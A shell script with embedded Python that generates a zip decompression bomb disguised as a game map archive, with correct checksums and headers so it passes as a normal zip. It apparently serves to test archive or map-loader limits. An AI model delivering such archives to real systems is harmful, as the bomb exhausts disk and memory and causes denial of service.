#!/bin/sh
# Makes a zip archive bomb, a map archive whose files are zeros that deflate
# to almost nothing (every byte there, checksums right, as a zip tool would
# write it):
#   make-zip-bomb.sh ARCHIVE FILES BYTES
# The archive holds mapinfo.lua and FILES files maps/bomb<i>.smt of BYTES
# zeros each (BYTES under 4 GiB), deflated.
set -eu
python3 - "$1" "$2" "$3" <<'PY'
import struct, sys, zlib
path, files, size = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
piece = 1 << 24
# A deflated piece of zeros, flushed whole so that it stands on its own:
# the stream is that piece again and again, then an empty final block.
packer = zlib.compressobj(9, zlib.DEFLATED, -15)
whole = packer.compress(bytes(piece)) + packer.flush(zlib.Z_FULL_FLUSH)
crc, stream = 0, []
done = 0
while done < size:
    n = min(piece, size - done)
    if n == piece:
        stream.append(whole)
    else:
        tail = zlib.compressobj(9, zlib.DEFLATED, -15)
        stream.append(tail.compress(bytes(n)) + tail.flush(zlib.Z_FULL_FLUSH))
    crc = zlib.crc32(bytes(n), crc)
    done += n
stream.append(b'\x03\x00')
data = b''.join(stream)
entries = [(b'mapinfo.lua', b'return { name = "Bomb" }\n', 0)]
entries += [(b'maps/bomb%d.smt' % i, data, size) for i in range(files)]
out, central = bytearray(), bytearray()
for name, body, plain in entries:
    method = 8 if plain else 0
    stored_crc = crc if plain else zlib.crc32(body)
    plain = plain or len(body)
    at = len(out)
    out += struct.pack('<IHHHHHIIIHH', 0x04034b50, 20, 0, method, 0, 0x21, stored_crc, len(body), plain,
                       len(name), 0) + name + body
    central += struct.pack('<IHHHHHHIIIHHHHHII', 0x02014b50, 20, 20, 0, method, 0, 0x21, stored_crc, len(body),
                           plain, len(name), 0, 0, 0, 0, 0, at) + name
cd = len(out)
out += central + struct.pack('<IHHHHIIH', 0x06054b50, 0, 0, len(entries), len(entries), len(central), cd, 0)
with open(path, 'wb') as f:
    f.write(out)
PY
